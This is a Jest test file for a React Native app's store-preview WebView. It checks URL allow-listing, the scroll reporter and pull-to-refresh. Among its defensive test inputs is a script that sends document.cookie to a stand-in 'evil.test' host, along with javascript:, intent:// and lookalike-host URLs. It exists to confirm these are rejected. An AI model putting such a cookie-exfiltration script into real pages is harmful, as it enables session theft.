import { act, screen } from '@testing-library/react-native';
import { WebView } from 'react-native-webview';

import { NavigationService } from '../../navigation/NavigationService';
import { showAlert } from '../../platform/alert';
import { renderRootNavigator } from '../../test/renderRootNavigator';
import { testBackend } from '../../test/testBackend';
import { isAtTop, isPreviewAddress, SCROLL_REPORTER } from './webPreviewRules';

jest.mock('../../platform/alert', () => require('../../test/seamFakes').seamFakes.alert());

const STORE_PAGE = 'https://shop.test/demo/Batik_Lestari_Store';

beforeEach(() => jest.mocked(showAlert).mockClear());
afterEach(() => NavigationService.setTopLevelNavigator(null));

/** The Sell tab with the store preview opened over its first screen with `params`. */
async function openPreview(params?: Record<string, unknown>) {
  const app = renderRootNavigator({ jwt: testBackend.signIn('demo'), start: { world: 'AppMainNavigator', route: 'AppDashboardStack' } });
  await act(async () => app.screenNavigation('ActiveStore').navigate('WebviewScreen', params));
  return app;
}

/** The phone's web view the screen draws, by the props it was handed. */
const webView = () => screen.UNSAFE_root.findAll((node) => typeof node.props.onShouldStartLoadWithRequest === 'function').at(-1);
const refreshControl = () => screen.getByTestId('preview.scroll').props.refreshControl;
const post = async (text: string) => {
  await act(async () => webView()!.props.onMessage({ nativeEvent: { data: text } }));
};

describe('the store preview', () => {
  it('opened without preview data goes back at once with "No data"', async () => {
    const app = await openPreview();
    expect(app.where().stack).toEqual(['ActiveStore']);
    expect(jest.mocked(showAlert)).toHaveBeenCalledWith('Warning!', 'No data', [{ text: 'OK' }]);
  });

  it('shows the page under "Store Preview", with the scroll reporter and the loading view', async () => {
    await openPreview({ previewData: { uri: STORE_PAGE } });
    expect(screen.getByText('Store Preview')).toBeOnTheScreen();
    expect(webView()!.props.source).toEqual({ uri: STORE_PAGE });
    expect(webView()!.props.injectedJavaScript).toBe(SCROLL_REPORTER);
    expect(webView()!.props.startInLoadingState).toBe(true);
    expect(webView()!.props.renderLoading).toEqual(expect.any(Function));
  });

  it('runs only its own script, never one handed to it', async () => {
    await openPreview({ previewData: { uri: STORE_PAGE, injectedJs: 'fetch("https://evil.test/?" + document.cookie)' } });
    expect(webView()!.props.injectedJavaScript).toBe(SCROLL_REPORTER);
  });

  it('enables pull to refresh while the page reports its top, and not otherwise', async () => {
    await openPreview({ previewData: { uri: STORE_PAGE } });
    // A page that has posted nothing.
    expect(refreshControl().props.enabled).toBe(false);
    await post('{"scrollTop":0}');
    expect(refreshControl().props.enabled).toBe(true);
    expect(refreshControl().props.refreshing).toBe(false);
    await post('{"scrollTop":240}');
    expect(refreshControl().props.enabled).toBe(false);
    // A message that is not JSON changes nothing.
    await post('hello from the page');
    expect(refreshControl().props.enabled).toBe(false);
    await post('{"scrollTop":0}');
    await post('<html>');
    expect(refreshControl().props.enabled).toBe(true);
  });

  it('a pull reloads the page', async () => {
    await openPreview({ previewData: { uri: STORE_PAGE } });
    const before = (WebView as unknown as { reloads: number }).reloads;
    await post('{"scrollTop":0}');
    await act(async () => refreshControl().props.onRefresh());
    expect((WebView as unknown as { reloads: number }).reloads).toBe(before + 1);
  });

  it.each([
    ['another site', 'https://evil.test/demo/store'],
    ['a plain-text address of the store host', 'http://shop.test/demo/store'],
    ['a script address', 'javascript:alert(1)'],
    ['an address with a login', 'https://user:pw@shop.test/demo'],
    ['no address at all', 'not a url'],
  ])('shows nothing for %s', async (_, uri) => {
    await openPreview({ previewData: { uri } });
    expect(webView()).toBeUndefined();
  });

  it('lets the page follow links under the store pages only', async () => {
    await openPreview({ previewData: { uri: STORE_PAGE } });
    const allowed = (url: string) => webView()!.props.onShouldStartLoadWithRequest({ url });
    expect(allowed('https://shop.test/demo/Another_Store')).toBe(true);
    expect(allowed('https://evil.test/phish')).toBe(false);
    expect(allowed('intent://scan/#Intent;end')).toBe(false);
  });
});

describe('isPreviewAddress', () => {
  const bases = ['https://shop.test/stores/', 'https://orvane.test/'];
  it.each([
    ['https://shop.test/stores/demo/Batik', true],
    ['https://orvane.test/terms-of-service/', true],
    ['https://shop.test/other/demo', false],
    ['https://shop.test.evil.test/stores/demo', false],
    ['https://shop.test:8443/stores/demo', false],
    ['http://shop.test/stores/demo', false],
    ['data:text/html,<b>x</b>', false],
    ['', false],
  ])('%s: %p', (url, allowed) => {
    expect(isPreviewAddress(url, bases)).toBe(allowed);
  });

  it('takes the scheme of a base on plain http, as the local backend serves its pages', () => {
    expect(isPreviewAddress('http://127.0.0.1:8090/store/demo/Kedai', ['http://127.0.0.1:8090/store/'])).toBe(true);
    expect(isPreviewAddress('http://127.0.0.1:8090/store/demo', [''])).toBe(false);
  });
});

describe('isAtTop', () => {
  it.each([
    ['{"scrollTop":0}', true],
    ['{"scrollTop":12}', false],
    ['{}', false],
    ['null', false],
    ['no json', null],
  ])('%s: %p', (message, top) => {
    expect(isAtTop(message)).toBe(top);
  });
});
